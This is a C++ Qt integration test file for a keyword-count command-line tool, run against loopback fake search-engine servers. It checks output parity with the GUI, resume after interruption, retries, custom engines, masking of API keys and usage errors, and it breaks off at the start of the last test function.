// keyword-zanthe-cli as a user runs it: the real binary, started without a
// display, against three loopback engines on hosts of their own.
#include "NonRegularFiles.h"
#include "SearchEngineServer.h"
#include "TestBytes.h"
#include "TestSupport.h"
#include "VolumeServer.h"

#include "research/CountRun.h"
#include "research/ServicesConfig.h"
#include "research/VolumeRun.h"
#include "table/CsvExport.h"
#include "table/KeywordFile.h"
#include "table/KeywordTableModel.h"
#include "table/ResultsFile.h"
#include "util/IniFile.h"
#include "web/HttpSession.h"
#include "web/QueryEncoding.h"

#include <QBuffer>
#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>
#include <QScopeGuard>
#include <QSet>
#include <QSignalSpy>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QTest>

#include <csignal>

using namespace zanthe;
using namespace zanthe::test;

namespace {

// The engine index e used throughout the file runs 0, 1, 2 in this order, and so do the count
// columns in results.
constexpr int EngineCount = 3;
const QByteArray EngineNames[EngineCount] = {"google", "yahoo", "msn"};

// exitCode stays -1 when the process timed out or did not exit normally (see finish).
struct CliResult {
    int exitCode = -1;
    QByteArray out;
    QByteArray err;
};

// The process as a cron job starts it: no display, no platform plugin, no
// address variables or proxies of the test's environment.
QProcessEnvironment cliEnvironment()
{
    // The display variables are removed so the binary runs headless, and the ZANTHE_*_URL
    // overrides and proxies are removed so the only addresses it uses come from the services file
    // a test writes.
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    for (const char* name :
         {"DISPLAY", "WAYLAND_DISPLAY", "QT_QPA_PLATFORM", "ZANTHE_GOOGLE_URL", "ZANTHE_YAHOO_URL",
          "ZANTHE_MSN_URL", "ZANTHE_SUGGEST_URL", "http_proxy", "https_proxy"})
        env.remove(QString::fromLatin1(name));
    return env;
}

void startCli(QProcess& process, const QString& folder, const QStringList& arguments)
{
    // Relative names in arguments, such as list.txt or results.csv, resolve inside the test's
    // folder.
    process.setWorkingDirectory(folder);
    process.setProcessEnvironment(cliEnvironment());
    process.start(QStringLiteral(ZANTHE_CLI), arguments);
    QVERIFY(process.waitForStarted());
}

// Waits up to 60 s; on a timeout the process is killed and an empty result with exit -1 comes
// back, so the caller's exit check fails instead of hanging. A crash also yields -1 because only a
// normal exit reads the exit code.
CliResult finish(QProcess& process)
{
    CliResult result;
    if (!process.waitForFinished(60000)) {
        process.kill();
        process.waitForFinished();
        return result;
    }
    result.exitCode = process.exitStatus() == QProcess::NormalExit ? process.exitCode() : -1;
    result.out = process.readAllStandardOutput();
    result.err = process.readAllStandardError();
    return result;
}

CliResult runCli(const QString& folder, const QStringList& arguments)
{
    QProcess process;
    startCli(process, folder, arguments);
    return finish(process);
}

// Google, Yahoo and Msn each on a loopback server of its own, as three
// hosts: each paced on its own, asked side by side.
class Engines final {
public:
    // The counts of keyword `i` of `keywords`, engine by engine.
    static QByteArray countOf(int i, int engine)
    {
        // Each keyword and engine pair gets its own number, e.g. keyword 4 on engine 2 gives 5 *
        // 1000 + 3 = 5003, so a count written into the wrong cell shows.
        return QByteArray::number((i + 1) * 1000 + engine + 1);
    }

    explicit Engines(const QByteArrayList& keywords)
        : m_keywords(keywords)
    {
        // Each keyword is registered on each engine's own server twice, as the precise and as the
        // broad query value, so either mode finds an answer.
        for (qsizetype i = 0; i < keywords.size(); ++i)
            for (int e = 0; e < EngineCount; ++e)
                for (const bool broad : {false, true})
                    server(e).count(SearchEngineServer::Engine(e), value(keywords[i], broad),
                                    countOf(int(i), e));
    }

    SearchEngineServer& server(int engine) { return m_servers[engine]; }

    // Precise values wrap the encoded keyword in %22, the URL-encoded double quote, and broad
    // values leave it bare, e.g. "golf" precise becomes "%22golf%22".
    static QByteArray value(const QByteArray& keyword, bool broad)
    {
        const QByteArray quote = broad ? "" : "%22";
        return quote + encodeQueryValue(keyword) + quote;
    }

    SearchEngines engines() const
    {
        // The built-in engine definitions, with each URL taken from the server of that engine's
        // index, so the three engines sit on three different hosts.
        SearchEngines e = searchEngines();
        e[0].url = m_servers[0].engines()[0].url;
        e[1].url = m_servers[1].engines()[1].url;
        e[2].url = m_servers[2].engines()[2].url;
        return e;
    }

    // The services file the binary reads: the three URLs and the request pacing. With Retries=1 a
    // failing query is asked twice, which triesSpent checks.
    QByteArray servicesIni(int delayMs) const
    {
        const SearchEngines e = engines();
        return "[Google]\nURL=" + e[0].url + "\n[Yahoo]\nURL=" + e[1].url +
               "\n[Msn]\nURL=" + e[2].url + "\n[Requests]\nDelayMs=" + QByteArray::number(delayMs) +
               "\nRetries=1\nRetryDelayMs=20\n";
    }

    // Every (engine, query value) asked, in order, over the three hosts.
    QList<std::pair<int, QByteArray>> asked() const
    {
        // Gives the query value of each logged target, the text after its first '='. The order is
        // host by host, not the order in time.
        QList<std::pair<int, QByteArray>> out;
        for (int e = 0; e < EngineCount; ++e)
            for (const QByteArray& target : m_servers[e].http.targets())
                out.append({e, target.mid(target.indexOf('=') + 1)});
        return out;
    }
    // Lets a test check only the requests of a later run.
    void clearLogs()
    {
        for (SearchEngineServer& s : m_servers)
            s.http.clearLog();
    }

private:
    QByteArrayList m_keywords;
    SearchEngineServer m_servers[EngineCount];
};

QByteArrayList numberedKeywords(int count)
{
    QByteArrayList keywords;
    // Gives "keyword 1" up to "keyword N".
    for (int i = 1; i <= count; ++i)
        keywords << "keyword " + QByteArray::number(i);
    return keywords;
}

QByteArray listOf(const QByteArrayList& keywords)
{
    // One keyword per line, the last line ended too.
    return keywords.join('\n') + '\n';
}

// The engine texts of a results file, row by row; fails the test on a file
// that does not read back.
QList<QByteArrayList> countsIn(const QString& path, int expectedRows)
{
    // Gives an empty list when the file does not read or has the wrong number of rows; callers
    // then fail on their size comparison, with the reason in the warning.
    const ResultsRead read = readResults(fileBytes(path));
    if (!read.ok || read.rows.size() != expectedRows) {
        qWarning("%s: %s, %d rows", qPrintable(path), qPrintable(read.error), read.rows.size());
        return {};
    }
    QList<QByteArrayList> rows;
    for (int i = 0; i < read.rows.size(); ++i) {
        QByteArrayList texts;
        for (int e = 0; e < EngineCount; ++e)
            texts << read.rows.text(i, KeywordTableModel::GoogleText + e).toByteArray();
        rows << texts;
    }
    return rows;
}

// What the window's Save Results writes for the same list and answers: the
// list imported as the window imports it, the core's count run, saveCsvFile.
QByteArray windowResults(const QString& listPath, const SearchEngines& engines, bool broad,
                         const QString& savePath, ResultsForm form = ResultsForm::Csv)
{
    const KeywordFileRead read = readKeywordFile(listPath);
    KeywordTableModel table;
    table.setColumns(columnsFor(engines));
    // A results file is taken as the rows it holds; a plain list becomes keyword rows built from
    // its lines.
    table.appendRows(read.isResults ? read.results : keywordRowsFromLines(read.lines, 1));
    CountRun::Settings settings;
    settings.engines = engines;
    settings.broadSearch = broad;
    // Each run gets a fresh HttpSession, as a separate command-line process would.
    CountRun run(table, std::make_shared<HttpSession>(), settings);
    QSignalSpy ended(&run, &CountRun::finished);
    run.start();
    // finished may already have been emitted during start(), so the spy is checked before waiting;
    // after 20 s without it an empty array comes back and the caller's comparison fails.
    if (ended.isEmpty() && !ended.wait(20000))
        return {};
    // Saving to a file and reading it back means the comparison covers the bytes on disk, not a
    // model in memory.
    if (!saveCsvFile(savePath, table, form).ok)
        return {};
    return fileBytes(savePath);
}

// What the window's Save Results writes after Gather Volumes over the same
// list: the columns services.ini gives, the core's volume run, saveCsvFile.
QByteArray windowVolumes(const QString& listPath, const QString& servicesPath,
                         const QString& savePath)
{
    // The key is set only around readServicesFile, since the run below uses the services as read
    // and does not read the environment again.
    qputenv(VolumeServer::KeyVariable, VolumeServer::Key);
    const ServicesRead services = readServicesFile(servicesPath);
    qunsetenv(VolumeServer::KeyVariable);
    KeywordTableModel table;
    table.setColumns(columnsFor(services.services));
    table.appendRows(
        keywordRowsFromLines(readKeywordFile(listPath).lines, 1, table.columns().textCount()));
    VolumeRun run(table, std::make_shared<HttpSession>(),
                  VolumeRun::settingsFrom(services.services));
    QSignalSpy ended(&run, &VolumeRun::finished);
    run.start();
    if (ended.isEmpty() && !ended.wait(20000))
        return {};
    if (!saveCsvFile(savePath, table, ResultsForm::Csv).ok)
        return {};
    return fileBytes(savePath);
}

// Like runCli with "volumes" in front and the volume key in the child's environment. A failed
// start returns the default result (exit -1) instead of QVERIFY, which can only be used in
// functions that return void.
CliResult runVolumes(const QString& folder, const QStringList& arguments)
{
    QProcess process;
    QProcessEnvironment env = cliEnvironment();
    env.insert(VolumeServer::KeyVariable, VolumeServer::Key);
    process.setWorkingDirectory(folder);
    process.setProcessEnvironment(env);
    process.start(QStringLiteral(ZANTHE_CLI), QStringList{"volumes"} + arguments);
    if (!process.waitForStarted())
        return {};
    return finish(process);
}

} // namespace

class TestCliRun final : public QObject {
    Q_OBJECT
private slots:
    // A whole run writes exactly what the window's Save Results writes for
    // the same answers, to --out or to stdout; progress goes to stderr, a
    // line per 5% off a terminal, none with --quiet.
    void wholeRun_data()
    {
        // options are appended to the command line; broad only tells windowResults which query
        // form to expect.
        QTest::addColumn<QStringList>("options");
        QTest::addColumn<bool>("broad");
        QTest::newRow("precise to a file") << QStringList{"--out", "results.csv"} << false;
        QTest::newRow("broad to a file") << QStringList{"--broad", "--out", "results.csv"} << true;
        QTest::newRow("to stdout") << QStringList{} << false;
        QTest::newRow("to stdout by --out -") << QStringList{"--out", "-"} << false;
        QTest::newRow("quiet") << QStringList{"--quiet", "--out", "results.csv"} << false;
    }
    void wholeRun()
    {
        QFETCH(QStringList, options);
        QFETCH(bool, broad);
        QTemporaryDir dir;
        // Keywords with '+', '&', quotes, a comma and a non-ASCII letter exercise both the query
        // encoding and the CSV quoting.
        const QByteArrayList keywords = {"golf clubs", "c++ & co", "say \"hi\", bye", "gr\xc3\xbcn",
                                         "tennis"};
        Engines engines(keywords);
        writeFile(dir.filePath("list.txt"), listOf(keywords));
        writeFile(dir.filePath("services.ini"), engines.servicesIni(0));

        // Progress goes to stderr, which is not a terminal here, so it comes as one line per 5%.
        const CliResult result = runCli(
            dir.path(), QStringList{"counts", "list.txt", "--services", "services.ini"} + options);
        QVERIFY2(result.exitCode == 0, result.err.constData());

        // Any row that names results.csv writes to a file; the others write to stdout.
        const bool toFile = options.contains("results.csv");
        const QByteArray written = toFile ? fileBytes(dir.filePath("results.csv")) : result.out;
        const QByteArray expected = windowResults(dir.filePath("list.txt"), engines.engines(),
                                                  broad, dir.filePath("window.csv"));
        // 5003 is the last keyword's Msn count, so both sides must hold real answers and cannot
        // match merely by being empty.
        QVERIFY(expected.contains(Engines::countOf(4, 2)));
        QCOMPARE(written, expected);
        if (toFile)
            QVERIFY(result.out.isEmpty());
        // "--out -" must mean stdout, not create a file named "-".
        QVERIFY(!QFileInfo::exists(dir.filePath("-")));

        if (options.contains("--quiet")) {
            QCOMPARE(result.err, QByteArray());
        } else {
            const QByteArrayList lines = result.err.trimmed().split('\n');
            QVERIFY2(lines.first() == "0/5 rows (0%)", result.err.constData());
            QVERIFY2(lines.contains(lines.value(5)) && lines.value(5).startsWith("5/5 rows (100%)"),
                     result.err.constData());
        }
    }

    // volumes says on stderr what it asks before it asks, and writes what
    // the window's Save Results writes after Gather Volumes; --resume asks
    // only the rows still without searches.
    void volumes()
    {
        QTemporaryDir dir;
        const QByteArrayList keywords{"golf clubs", "say \"hi\", bye", "tennis", "squash"};
        writeFile(dir.filePath("list.txt"), listOf(keywords));
        // The first volume server knows only two of the four keywords.
        VolumeServer first({{"golf clubs", 100}, {"say \"hi\", bye", 200}});
        writeFile(dir.filePath("first.ini"), first.section(3));
        CliResult result =
            runVolumes(dir.path(), {"list.txt", "--services", "first.ini", "--out", "results.csv"});
        QVERIFY2(result.exitCode == 0, result.err.constData());
        // The question states the keyword count and the request count before any request: 4
        // keywords in 2 requests here.
        QVERIFY2(result.err.startsWith("keyword-zanthe-cli: Ask Stand-in for the volume of 4 "
                                       "keywords in 2 requests?\n"),
                 result.err.constData());
        // The key from the environment never appears on stderr.
        QVERIFY(!result.err.contains(VolumeServer::Key));
        const QByteArray written = fileBytes(dir.filePath("results.csv"));
        QVERIFY(written.startsWith(
            "\"No\",\"Keywords\",\"Searches\",\"Google\",\"Yahoo\",\"Msn\",\"CPC\","
            "\"Competition\"\r\n"));
        // The whole file must match what the window saves after Gather Volumes with the same
        // services file.
        QCOMPARE(written, windowVolumes(dir.filePath("list.txt"), dir.filePath("first.ini"),
                                        dir.filePath("window.csv")));

        // This server would answer "golf clubs" with 1; the resume must not ask it, because that
        // row already has searches.
        VolumeServer second({{"golf clubs", 1}, {"tennis", 3}, {"squash", 4}});
        writeFile(dir.filePath("second.ini"), second.section(3));
        result = runVolumes(dir.path(), {"list.txt", "--services", "second.ini", "--out",
                                         "results.csv", "--resume"});
        QVERIFY2(result.exitCode == 0, result.err.constData());
        // Only the two rows without searches are counted: 2 keywords in 1 request.
        QVERIFY2(result.err.contains("Ask Stand-in for the volume of 2 keywords in 1 requests?"),
                 result.err.constData());
        // Exactly one batch went out, holding just the two missing keywords.
        QCOMPARE(second.batches(), (QList<QByteArrayList>{{"tennis", "squash"}}));
        const ResultsRead read = readResults(fileBytes(dir.filePath("results.csv")));
        QVERIFY2(read.ok, qPrintable(read.error));
        QByteArrayList searches;
        for (int row = 0; row < read.rows.size(); ++row)
            searches << read.rows.text(row, KeywordTableModel::SearchesText).toByteArray();
        // The first run's 100 and 200 are kept, and the two new answers fill the rest.
        QCOMPARE(searches, (QByteArrayList{"100", "200", "3", "4"}));

        // Without a [Volume NAME] section nothing is asked.
        writeFile(dir.filePath("none.ini"), "");
        // An empty services file is a usage error: exit 2.
        result = runVolumes(dir.path(), {"list.txt", "--services", "none.ini"});
        QCOMPARE(result.exitCode, 2);
        QVERIFY2(result.err.contains("names no volume service"), result.err.constData());
    }

    // Without --services the user's own file is read, as by the window.
    void usersOwnServicesFile()
    {
        QTemporaryDir dir;
        const QByteArrayList keywords = {"golf clubs", "tennis"};
        Engines engines(keywords);
        writeFile(dir.filePath("list.txt"), listOf(keywords));
        QVERIFY(QDir(dir.path()).mkpath("config/keyword-zanthe"));
        writeFile(dir.filePath("config/keyword-zanthe/services.ini"), engines.servicesIni(0));

        QProcess process;
        process.setWorkingDirectory(dir.path());
        QProcessEnvironment env = cliEnvironment();
        // Pointing XDG_CONFIG_HOME at the folder makes config/keyword-zanthe/services.ini the
        // user's services file for the child.
        env.insert(QStringLiteral("XDG_CONFIG_HOME"), dir.filePath("config"));
        // Had the file not been read, the built-in hosts would be asked:
        // through a proxy that is not there, never off this machine.
        env.insert(QStringLiteral("http_proxy"), QStringLiteral("http://127.0.0.1:9"));
        env.insert(QStringLiteral("https_proxy"), QStringLiteral("http://127.0.0.1:9"));
        // no_proxy lets requests to the loopback engines bypass the dead proxy.
        env.insert(QStringLiteral("no_proxy"), QStringLiteral("127.0.0.1"));
        process.setProcessEnvironment(env);
        process.start(QStringLiteral(ZANTHE_CLI), {"counts", "list.txt"});
        QVERIFY(process.waitForStarted());
        const CliResult result = finish(process);
        QVERIFY2(result.exitCode == 0, result.err.constData());
        // The output matches the loopback engines' answers only if the user's file was read.
        QCOMPARE(result.out, windowResults(dir.filePath("list.txt"), engines.engines(), false,
                                           dir.filePath("window.csv")));
    }

    // Interrupted once two rows are done: exit 130 with a valid results file holding
    // what was answered; --resume then asks exactly the missing pairs, none
    // an engine answered before, and ends with every count right.
    void interruptThenResume_data()
    {
        QTest::addColumn<int>("signalNumber");
        QTest::newRow("SIGINT") << int(SIGINT);
        QTest::newRow("SIGTERM") << int(SIGTERM);
    }
    void interruptThenResume()
    {
        QFETCH(int, signalNumber);
        QTemporaryDir dir;
        const QByteArrayList keywords = numberedKeywords(20);
        Engines engines(keywords);
        writeFile(dir.filePath("list.txt"), listOf(keywords));
        // 20 rows at 150 ms per host: three seconds in all.
        writeFile(dir.filePath("services.ini"), engines.servicesIni(150));
        const QStringList command = {"counts",       "list.txt", "--services",
                                     "services.ini", "--out",    "results.csv"};

        QProcess process;
        startCli(process, dir.path(), command);
        // The progress line says two rows have every count; the pace keeps
        // the rest seconds away.
        QByteArray progress;
        // stderr is gathered until a line begins "2/20 rows"; the leading "\n" keeps a longer
        // count such as 12/20 from matching. The wait gives up after 30 s.
        QVERIFY2(QTest::qWaitFor(
                     [&] {
                         progress += process.readAllStandardError();
                         return progress.contains("\n2/20 rows");
                     },
                     30000),
                 progress.constData());
        // Sends the signal with POSIX kill, which returns 0 when it was delivered.
        QCOMPARE(::kill(pid_t(process.processId()), signalNumber), 0);
        CliResult first = finish(process);
        // The progress already read is put back in front, so a failure message shows the whole of
        // stderr.
        first.err.prepend(progress);
        QVERIFY2(first.exitCode == 130, first.err.constData());

        // The interrupted file must still read back with all 20 rows, some of them partly empty.
        const QList<QByteArrayList> partial = countsIn(dir.filePath("results.csv"), 20);
        QCOMPARE(partial.size(), 20);
        QSet<std::pair<int, QByteArray>> answered, missing;
        int rowsLacking = 0;
        for (int row = 0; row < 20; ++row) {
            // A row lacks counts if any of its three engine texts is empty; the resumed run's
            // progress total must equal this number.
            rowsLacking += partial[row].contains(QByteArray()) ? 1 : 0;
            for (int e = 0; e < EngineCount; ++e) {
                // Pairs use the precise value because the command has no --broad.
                const std::pair<int, QByteArray> pair{e, Engines::value(keywords[row], false)};
                if (partial[row][e].isEmpty()) {
                    missing.insert(pair);
                } else {
                    // Every count that was written must be the right one for its cell.
                    QCOMPARE(partial[row][e], Engines::countOf(row, e));
                    answered.insert(pair);
                }
            }
        }
        // At least the two finished rows' six pairs are answered, and something is left for the
        // resume to ask.
        QVERIFY2(answered.size() >= 6 && !missing.isEmpty(),
                 qPrintable(QString("%1 answered").arg(answered.size())));

        // Clearing the logs leaves only the resumed run's requests to compare.
        engines.clearLogs();
        const CliResult second = runCli(dir.path(), command + QStringList{"--resume"});
        QVERIFY2(second.exitCode == 0, second.err.constData());
        // Progress counts the rows that still lack a count.
        QVERIFY2(second.err.startsWith("0/" + QByteArray::number(rowsLacking) + " rows (0%)\n"),
                 second.err.constData());
        const QList<std::pair<int, QByteArray>> asked = engines.asked();
        const QSet<std::pair<int, QByteArray>> askedOnce(asked.begin(), asked.end());
        // No pair is asked twice in the resumed run.
        QCOMPARE(asked.size(), askedOnce.size());
        // The resumed run asks exactly the pairs that were missing, so nothing an engine already
        // answered is asked again.
        QCOMPARE(askedOnce, missing);
        const QList<QByteArrayList> whole = countsIn(dir.filePath("results.csv"), 20);
        QCOMPARE(whole.size(), 20);
        // After the resume all 60 cells hold the right count.
        for (int row = 0; row < 20; ++row)
            for (int e = 0; e < EngineCount; ++e)
                QCOMPARE(whole[row][e], Engines::countOf(row, e));
    }

    // An engine that keeps failing: the run ends once its tries are spent,
    // exit 1, the reason on stderr and the answers so far in the file.
    // An [Engine NAME] section adds a count column after the built-in ones:
    // asked on its own host, written with its header, and read back by
    // --resume, which then asks nothing.
    void fourthEngine()
    {
        QTemporaryDir dir;
        const QByteArrayList keywords = {"golf", "tennis"};
        Engines engines(keywords);
        // A fourth server that answers in Google's form at Google's path; the counts carry a comma
        // ("5,000") and are kept as the text the page shows.
        SearchEngineServer bing;
        bing.count(SearchEngineServer::Google, "%22golf%22", "5,000");
        bing.count(SearchEngineServer::Google, "%22tennis%22", "60");
        writeFile(dir.filePath("list.txt"), listOf(keywords));
        // The [Engine Bing] section points at that server's Google URL and gives the query path
        // and the text markers around the count.
        writeFile(dir.filePath("services.ini"),
                  engines.servicesIni(0) +
                      "[Engine Bing]\nURL=" + bing.engines()[SearchEngineServer::Google].url +
                      "\nQuery=/search?q=\nLeadIn=\"<font size=-1>Results\"\n"
                      "Before=\"of about <b>\"\nAfter=</b>\n");
        const QStringList command{"counts",       "list.txt", "--services",
                                  "services.ini", "--out",    "results.csv"};
        const CliResult first = runCli(dir.path(), command);
        QVERIFY2(first.exitCode == 0, first.err.constData());
        const QByteArray written = fileBytes(dir.filePath("results.csv"));
        // The fourth column comes after Msn, headed with the section's name.
        QVERIFY2(written.startsWith("\"No\",\"Keywords\",\"Searches\",\"Google\",\"Yahoo\","
                                    "\"Msn\",\"Bing\"\r\n"),
                 written.constData());
        // The golf row ends with its Msn count, 3003, and then Bing's "5,000".
        QVERIFY2(written.contains(",\"" + Engines::countOf(0, 2) + "\",\"5,000\"\r\n"),
                 written.constData());
        // One request per keyword.
        QCOMPARE(bing.http.requests().size(), 2);

        bing.http.clearLog();
        // Every cell is filled, so the resume asks nothing and leaves the file byte for byte as it
        // was.
        const CliResult second = runCli(dir.path(), command + QStringList{"--resume"});
        QVERIFY2(second.exitCode == 0, second.err.constData());
        QCOMPARE(bing.http.requests().size(), 0);
        QCOMPARE(fileBytes(dir.filePath("results.csv")), written);
    }

    // An engine that keeps result links: the command line writes its links
    // column byte for byte as the window's Save Results does, in each form,
    // and --resume reads the links back and writes them again unasked.
    void linksAsTheWindowSavesThem_data()
    {
        QTest::addColumn<QString>("format");
        QTest::addColumn<int>("form");
        // The --format name and the ResultsForm the window saves with are paired row by row.
        QTest::newRow("csv") << "csv" << int(ResultsForm::Csv);
        QTest::newRow("excel") << "excel" << int(ResultsForm::ExcelCsv);
        QTest::newRow("tsv") << "tsv" << int(ResultsForm::TabSeparated);
    }
    void linksAsTheWindowSavesThem()
    {
        QFETCH(QString, format);
        QFETCH(int, form);
        QTemporaryDir dir;
        LoopbackHttp api;
        api.on("/api", [](const httplib::Request& req, httplib::Response& res) {
            const std::string q = req.get_param_value("q");
            res.set_content("{\"total\": 12, \"items\": [{\"link\": \"https://" + q +
                                ".com/a\"}, {\"link\": \"http://" + q + ".org/\"}]}",
                            "application/json");
        });
        // Quote= is empty, so q reaches the server as the bare keyword; LinksPath collects each
        // item's link.
        const QByteArray ini = "[Engine Api]\nURL=" + api.base() +
                               "\nQuery=/api?q=\nQuote=\nFormat=json\nCountPath=total\n"
                               "LinksPath=items[].link\n";
        const QByteArrayList keywords = {"golf", "tennis"};
        Engines engines(keywords);
        writeFile(dir.filePath("list.txt"), listOf(keywords));
        writeFile(dir.filePath("services.ini"), engines.servicesIni(0) + ini);
        const QStringList command{"counts", "list.txt",    "--services", "services.ini",
                                  "--out",  "results.csv", "--format",   format};
        const CliResult first = runCli(dir.path(), command);
        QVERIFY2(first.exitCode == 0, first.err.constData());
        const QByteArray written = fileBytes(dir.filePath("results.csv"));

        // The window is given the same four engines, the fourth parsed from the same section text.
        SearchEngines asked = engines.engines();
        asked.push_back(
            servicesFromIni(IniFile::parse(ini), "services.ini").services.engines.back());
        QCOMPARE(written, windowResults(dir.filePath("list.txt"), asked, false,
                                        dir.filePath("window.csv"), ResultsForm(form)));
        QVERIFY2(written.contains("Api Links"), written.constData());
        // A row's links share one cell, separated by a space.
        QVERIFY2(written.contains("https://golf.com/a http://golf.org/"), written.constData());

        api.clearLog();
        const CliResult second = runCli(dir.path(), command + QStringList{"--resume"});
        QVERIFY2(second.exitCode == 0, second.err.constData());
        // The resume takes the links from the file it reads back and asks nothing.
        QCOMPARE(api.requests().size(), 0);
        QCOMPARE(fileBytes(dir.filePath("results.csv")), written);
    }

    // A section whose ${NAME} is unset stops the command line before any
    // request, naming the variable.
    void missingVariable()
    {
        QTemporaryDir dir;
        const QByteArrayList keywords = {"golf"};
        Engines engines(keywords);
        LoopbackHttp api;
        // Unsetting the variable here makes sure the child, whose environment is copied from this
        // process, does not have it either.
        qunsetenv("ZT_CLI_UNSET");
        writeFile(dir.filePath("list.txt"), listOf(keywords));
        writeFile(dir.filePath("services.ini"),
                  engines.servicesIni(0) + "[Engine Api]\nURL=" + api.base() +
                      "\nQuery=/s?key=${ZT_CLI_UNSET}&q=\nFormat=json\nCountPath=total\n");
        const CliResult result = runCli(dir.path(), {"counts", "list.txt", "--services",
                                                     "services.ini", "--out", "results.csv"});
        QCOMPARE(result.exitCode, 2);
        // One line names the file and section, the other says the run was not started.
        QVERIFY2(result.err.contains("services.ini [Engine Api]: the environment does not set "
                                     "${ZT_CLI_UNSET}") &&
                     result.err.contains("not started: the environment does not set "
                                         "${ZT_CLI_UNSET}"),
                 result.err.constData());
        // No request on any host and no results file.
        QCOMPARE(api.requests().size(), 0);
        QCOMPARE(engines.asked().size(), 0);
        QVERIFY(!QFileInfo::exists(dir.filePath("results.csv")));
    }

    // The key of a json engine reaches its server, and nowhere else: not
    // stderr (progress, the failure naming the address), not the results.
    void secretStaysOut()
    {
        QTemporaryDir dir;
        const QByteArrayList keywords = {"golf", "tennis"};
        Engines engines(keywords);
        const QByteArray secret = "cli-Secr3t-4711";
        // The child inherits the key through cliEnvironment's copy of this environment; the guard
        // unsets it on every exit from the test, a failed check included.
        qputenv("ZT_CLI_KEY", secret);
        const auto unset = qScopeGuard([] { qunsetenv("ZT_CLI_KEY"); });
        LoopbackHttp api;
        // "golf" is answered and "tennis" gets a 404, so the run both writes a count and reports a
        // failure that names the address.
        api.on("/s", [](const httplib::Request& req, httplib::Response& res) {
            if (req.get_param_value("q") == "tennis")
                res.status = 404;
            else
                res.set_content(R"({"total": "7,000"})", "application/json");
        });
        writeFile(dir.filePath("list.txt"), listOf(keywords));
        writeFile(dir.filePath("services.ini"),
                  engines.servicesIni(0) + "[Engine Api]\nURL=" + api.base() +
                      "\nQuery=/s?key=${ZT_CLI_KEY}&q=\nQuote=\nFormat=json\nCountPath=total\n"
                      "Header=Authorization: Bearer ${ZT_CLI_KEY}\n");
        const CliResult result = runCli(dir.path(), {"counts", "list.txt", "--services",
                                                     "services.ini", "--out", "results.csv"});
        // A failed query ends the run with exit 1.
        QVERIFY2(result.exitCode == 1, result.err.constData());
        // The failure names the address with the key shown as ***.
        QVERIFY2(result.err.contains("/s?key=***&q=tennis"), result.err.constData());
        QVERIFY2(!result.err.contains(secret), result.err.constData());
        const QByteArray written = fileBytes(dir.filePath("results.csv"));
        // The answered count is saved and the key is not in the file.
        QVERIFY2(written.contains("\"7,000\"") && !written.contains(secret), written.constData());
        const QList<LoopbackHttp::Seen> seen = api.requests();
        // golf and tennis are each asked once.
        QCOMPARE(seen.size(), 2);
        QCOMPARE(seen[0].header("Authorization"), "Bearer " + secret);
        // The server alone sees the real key, in both the header and the query.
        QCOMPARE(seen[0].target, "/s?key=" + secret + "&q=golf");
    }

    void triesSpent()
    {
        QTemporaryDir dir;
        const QByteArrayList keywords = numberedKeywords(4);
        Engines engines(keywords);
        // Only keyword 3's precise query on the Msn host gets a 503; every other pair is answered.
        engines.server(2).handler(
            SearchEngineServer::Msn, Engines::value(keywords[2], false),
            [](const httplib::Request&, httplib::Response& res) { res.status = 503; });
        writeFile(dir.filePath("list.txt"), listOf(keywords));
        writeFile(dir.filePath("services.ini"), engines.servicesIni(0));

        const CliResult result =
            runCli(dir.path(), {"counts", "list.txt", "--services", "services.ini", "--out",
                                "results.csv", "--quiet"});
        QVERIFY2(result.exitCode == 1, result.err.constData());
        QVERIFY2(result.err.contains("503") && result.err.contains("asked 2 times") &&
                     result.err.contains(engines.server(2).http.base().mid(7)),
                 result.err.constData());
        const QList<QByteArrayList> rows = countsIn(dir.filePath("results.csv"), 4);
        QCOMPARE(rows.size(), 4);
        // Row 2 is keyword 3, and its Msn cell stays empty.
        QCOMPARE(rows[2][2], QByteArray());
        QCOMPARE(rows[0], (QByteArrayList{Engines::countOf(0, 0), Engines::countOf(0, 1),
                                          Engines::countOf(0, 2)}));
        // The space in "keyword 3" is sent as '+', and the failing query went out exactly twice:
        // the first try and one retry.
        QCOMPARE(engines.server(2).http.targets().count("/msn/results.aspx?q=%22keyword+3%22"), 2);
    }

    // Usage and input errors: exit 2 and one clear line naming the fault,
    // before anything is asked or written.
    void badInput_data()
    {
        QTest::addColumn<QStringList>("arguments");
        QTest::addColumn<QByteArray>("says");
        QTest::newRow("no command") << QStringList{} << QByteArray("name a command");
        // "count" is not a command; the command is "counts".
        QTest::newRow("unknown command")
            << QStringList{"count", "list.txt"} << QByteArray("unknown command count");
        QTest::newRow("unknown option") << QStringList{"counts", "list.txt", "--colour"}
                                        << QByteArray("unknown option --colour");
        QTest::newRow("no file") << QStringList{"counts"} << QByteArray("counts needs a keyword");
        QTest::newRow("two files") << QStringList{"counts", "list.txt", "more.txt"}
                                   << QByteArray("more.txt is one too many");
        QTest::newRow("--out without a name")
            << QStringList{"counts", "list.txt", "--out"} << QByteArray("--out needs a file name");
        QTest::newRow("--resume without --out")
            << QStringList{"counts", "list.txt", "--resume"} << QByteArray("--resume needs --out");
        QTest::newRow("unknown --format")
            << QStringList{"counts", "list.txt", "--format", "xls"}
            << QByteArray("--format takes csv, excel or tsv, not xls");
        QTest::newRow("--broad for suggest")
            << QStringList{"suggest", "golf", "--broad"} << QByteArray("--broad goes with counts");
        QTest::newRow("missing list")
            << QStringList{"counts", "gone.txt"} << QByteArray("gone.txt: no such file");
        QTest::newRow("a folder as list")
            << QStringList{"counts", "folder"} << QByteArray("folder is a folder");
        QTest::newRow("damaged results file") << QStringList{"counts", "damaged.csv"}
                                              << QByteArray("cannot read damaged.csv: line 3");
        QTest::newRow("missing services file")
            << QStringList{"counts", "list.txt", "--services", "gone.ini"}
            << QByteArray("cannot read the services file gone.ini");
        QTest::newRow("results into a missing folder")
            << QStringList{"counts", "list.txt", "--out", "nowhere/results.csv"}
            << QByteArray("cannot write nowhere/results.csv");
        // --out names the list itself, which is not a results file.
        QTest::newRow("resume a list")
            << QStringList{"counts", "list.txt", "--out", "list.txt", "--resume"}
            << QByteArray("list.txt is not a results file");
        // other.csv holds only golf, while the list has golf and tennis.
        QTest::newRow("resume another list's results")
            << QStringList{"counts", "list.txt", "--out", "other.csv", "--resume"}
            << QByteArray("other.csv holds other keywords than list.txt");
        // With the empty services file suggest is refused with this message.
        QTest::newRow("suggest with the security-image service only")
            << QStringList{"suggest", "golf"} << QByteArray("asks for a security image");
    }
    void badInput()
    {
